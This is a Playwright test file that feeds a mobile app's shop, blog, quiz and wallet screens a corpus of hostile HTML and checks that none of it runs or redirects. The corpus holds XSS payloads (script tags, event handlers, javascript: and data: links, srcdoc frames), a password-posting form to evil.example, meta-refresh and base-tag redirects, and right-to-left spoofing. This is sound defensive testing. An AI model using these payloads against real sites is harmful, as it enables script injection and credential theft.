// The sweep of hostile content: a corpus of our own (script, event handlers, javascript:
// and data: addresses, frames, forms, style that covers the screen, malformed escapes,
// very long and deeply nested text, right-to-left override characters) served by
// devpanel in every place the panel sends HTML, links, names or titles. In each place
// nothing runs in the app's origin, no dialog opens, every link that leaves the app has
// a scheme the kit allows, no file is written outside the app's folders and the page
// stays usable (its back button works).
import type { Page } from '@playwright/test';
import { app, consoleWatch, expect, openWholeApp, settle } from './app-steps';
import { shot, test, type PanelHandle } from './fixtures';
import { snackBar, top } from './login-steps';
import { videoShopInstances } from '../src/config/instances/video_shop';
import { onHarness } from './harness_window';

/** The first video shop of the instance records. */
const firstShop = videoShopInstances[0];

const mark = (n: number) => `window.__hostile=(window.__hostile||[]).concat(${n})`;
const deep = '<div>'.repeat(1500) + 'عمیق' + '</div>'.repeat(1500);
const long = 'متن بسیار طولانی '.repeat(6000);

/** HTML the panel might send where it sends HTML. */
const hostileHtml = [
  `<p>متن <b>پنل</b></p><script>${mark(1)}</script>`,
  `<img src="x" onerror="${mark(2)}"><svg onload="${mark(3)}"></svg><p onclick="${mark(4)}">بزنید</p>`,
  `<a href="javascript:${mark(5)}">پیوند اسکریپت</a> <a href="data:text/html,<script>${mark(6)}</script>">پیوند داده</a>`,
  `<a href="JaVaScRiPt:${mark(7)}">پیوند دوم</a> <a href="web/javascript:${mark(8)}">پیوند وب</a>`,
  `<iframe src="javascript:parent.${mark(9)}"></iframe><iframe srcdoc="<script>parent.${mark(10)}</script>"></iframe><object data="data:text/html,x"></object><embed src="data:text/html,x">`,
  '<form action="https://evil.example/steal" method="post"><input name="password" value="x"><button>ارسال</button></form>',
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#c00;color:#fff;font-size:40px">صفحه جعلی</div>',
  '<p>%E0%A4%A &#xZZZ; &#99999999; &amp &lt;script&gt; \uFFFD</p>',
  `<p>\u202Eexe.fdp\u202C \u2067وارونه\u2069</p>`,
  `<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css"><style>*{display:none!important}</style>`,
  deep,
  `<p>${long}</p>`,
].join('');

/** A name or title the panel might send. */
const hostileText = `<img src=x onerror="${mark(11)}">\u202Eعنوان%E0%A4%A &#xZZ; ${'نام '.repeat(300)}`;
/** A link the panel might send. */
const hostileLink = `javascript:${mark(12)}`;

const texts = {
  title: hostileText,
  name: hostileText,
  subtitle: hostileText,
  username: hostileText,
  fullname: hostileText,
  button_text: hostileText,
  question: hostileText,
};
const html = {
  description: hostileHtml,
  text: hostileHtml,
  content: hostileHtml,
  body: hostileHtml,
  pre_quiz: hostileHtml,
};
const links = { link: hostileLink, url: hostileLink, video: hostileLink };

const vs1 = { moduleId: firstShop.moduleId, folder: `module/${firstShop.moduleFolder}/` };
const product = '8028977ac80567ccd9a6e344';

interface Place {
  readonly name: string;
  readonly link: string;
  readonly op: string;
  /** What the place shows the hostile content in, tapped once it shows (a tab). */
  readonly tab?: string;
  readonly bought?: boolean;
}

const places: Place[] = [
  { name: 'the shop home: slides, categories, product titles', link: `${vs1.folder}main`, op: 'VideoShop/' },
  { name: 'the category list and its banners', link: `${vs1.folder}category_list`, op: 'VideoShop/' },
  {
    name: 'a product: title, description, videos',
    link: `${vs1.folder}product/${product}`,
    op: 'VideoShop/shopGeneral',
  },
  { name: 'a product description', link: `${vs1.folder}product_desc/${product}`, op: 'VideoShop/shopGeneral' },
  { name: 'the comments of a product', link: `${vs1.folder}comments_tab/${product}`, op: 'VideoShop/shopGeneral' },
  {
    name: 'the videos page and a download',
    link: `${vs1.folder}videos/${product}`,
    op: 'VideoShop/shopGeneral',
    bought: true,
  },
  { name: 'the blog home', link: 'module/xn_mgbb8f4t/main', op: 'Blog/' },
  {
    name: 'a blog post with its comments',
    link: 'module/xn_mgbb8f4t/post/1d0713261631df84faac7557',
    op: 'Blog/blogGeneral',
  },
  { name: 'the blog categories', link: 'module/xn_mgbb8f4t/category_list', op: 'Blog/blogGeneral' },
  {
    name: 'a course menu and its slides',
    link: 'module/xn_28_291672320684_leucc9gwbe0c9x6c0a1brcf/main',
    op: 'Menu/onlineSlideshow',
  },
  { name: 'the quizzes', link: 'module/xn_omcq6bce8jir/main', op: 'Quiz/' },
  { name: 'a quiz', link: 'module/xn_omcq6bce8jir/quiz/65b0c1d2e3f4a5b6c7d80001', op: 'Quiz/getQuiz' },
  { name: 'the poll', link: 'module/xn_rgbjgs3ed35g/main', op: 'Polling/pollingGeneral' },
  { name: 'the wallet', link: 'module/xn_gockp3yxivi/main', op: 'Wallet/' },
];

/** Every file of the Origin Private File System, by path. */
const allFiles = (page: Page) =>
  page.evaluate(async () => {
    const out: string[] = [];
    type Dir = FileSystemDirectoryHandle & { entries(): AsyncIterable<[string, FileSystemHandle]> };
    const walk = async (dir: Dir, path: string) => {
      for await (const [name, handle] of dir.entries()) {
        if (handle.kind === 'directory') await walk(handle as Dir, `${path}${name}/`);
        else if (!name.endsWith('.crswap')) out.push(`${path}${name}`);
      }
    };
    await walk((await navigator.storage.getDirectory()) as Dir, '');
    return out;
  });

/** What the hostile content may have done to the app's document. */
const damage = (page: Page) =>
  onHarness(page, (w) => {
    const doc = document;
    const center = doc.elementFromPoint(innerWidth / 2, innerHeight / 2);
    return {
      ran: w.__hostile ?? [],
      scriptLinks: [...doc.querySelectorAll('[href], [src], [action], [formaction]')]
        .map(
          (e) =>
            e.getAttribute('href') ??
            e.getAttribute('src') ??
            e.getAttribute('action') ??
            e.getAttribute('formaction') ??
            '',
        )
        .filter((a) => /^\s*(javascript|data:text|vbscript)/i.test(a)),
      handlers: [...doc.querySelectorAll('*')].filter((e) => [...e.attributes].some((a) => a.name.startsWith('on')))
        .length,
      frames: [...doc.querySelectorAll('iframe')].filter(
        (f) => !f.hasAttribute('sandbox') || /allow-scripts/.test(f.getAttribute('sandbox') ?? ''),
      ).length,
      forms: doc.querySelectorAll('form[action*="evil"]').length,
      covered: center !== null && center.closest('[style*="2147483647"]') !== null,
      hidden: getComputedStyle(doc.body).display === 'none',
      location: location.href,
    };
  });

async function tapContentLinks(page: Page): Promise<void> {
  // Every link of the served content, tapped as a person would; none may run or leave by a scheme the kit refuses.
  const anchors = top(page).locator('a:visible');
  const count = Math.min(await anchors.count(), 6);
  for (let i = 0; i < count; i++) {
    await anchors
      .nth(i)
      .click({ timeout: 2000 })
      .catch(() => undefined);
    // Whatever opened closes with the phone's back button.
    while ((await app.depth(page)) > 1) await page.goBack();
  }
}

async function serve(panel: PanelHandle, op: string): Promise<void> {
  panel.devpanel.faults.clear();
  panel.fault({ match: op, times: 0, rewrite: { ...texts, ...html, ...links } });
}

test.describe('hostile content', () => {
  test.describe.configure({ mode: 'parallel' });
  for (const place of places) {
    test(place.name, async ({ page, panel }) => {
      const dialogs: string[] = [];
      page.on('dialog', (dialog) => {
        dialogs.push(dialog.message());
        void dialog.dismiss();
      });
      const watch = consoleWatch(page);
      if (place.bought === true) {
        await panel.admin('video-shop/purchase', {
          moduleId: vs1.moduleId,
          userId: '66a1f0c2d4e5f60718293a41',
          productIds: [product],
        });
        await panel.admin('video-shop/setting', { moduleId: vs1.moduleId, patch: { download_video: '1' } });
      }
      await openWholeApp(page, { history: true, signIn: true });
      await expect.poll(() => app.depth(page)).toBe(0);
      const origin = new URL(page.url()).origin;
      await serve(panel, place.op);
      await app.open(page, place.link);
      await expect.poll(() => app.route(page)).toBe(place.link.split('/').slice(0, 3).join('/'));
      await settle(page, 8000);
      await shot(page, `app27-hostile-${places.indexOf(place)}`);
      if (place.bought === true) {
        const download = top(page).getByRole('button', { name: 'دانلود ویدئو' }).first();
        if ((await download.count()) > 0) {
          await download.click();
          await expect(snackBar(page)).toContainText(/دانلود/, { timeout: 20_000 });
        }
      }
      const seen = await damage(page);
      expect(seen, place.name).toMatchObject({
        ran: [],
        scriptLinks: [],
        handlers: 0,
        frames: 0,
        forms: 0,
        covered: false,
        hidden: false,
      });
      expect(new URL(seen.location).origin).toBe(origin);
      await tapContentLinks(page);
      // The page is still usable: the phone's back button closes it.
      await expect.poll(() => app.route(page)).toBe(place.link.split('/').slice(0, 3).join('/'));
      await page.goBack();
      await expect.poll(() => app.depth(page)).toBe(0);

      expect((await damage(page)).ran, place.name).toEqual([]);
      expect(dialogs).toEqual([]);
      expect(watch.pageErrors()).toEqual([]);
      for (const address of await app.launched(page))
        expect(address, 'a launched address').toMatch(/^(https?|tel|sms|mailto):/);
      for (const file of await allFiles(page))
        expect(file, 'a stored file').toMatch(/^(Download|documents|tmp|kvl-image-cache)\/|^\.opfs-sahpool-/);
    });
  }

  test('the update dialog', async ({ page, panel }) => {
    const dialogs: string[] = [];
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    await panel.admin('update-alert', { mode: 'optional', content: hostileHtml });
    await openWholeApp(page, { history: true });
    await expect(page.getByRole('dialog')).toBeVisible();
    await shot(page, 'app27-hostile-update');
    const seen = await damage(page);
    expect(seen).toMatchObject({
      ran: [],
      scriptLinks: [],
      handlers: 0,
      frames: 0,
      forms: 0,
      covered: false,
      hidden: false,
    });
    expect(dialogs).toEqual([]);
  });
});
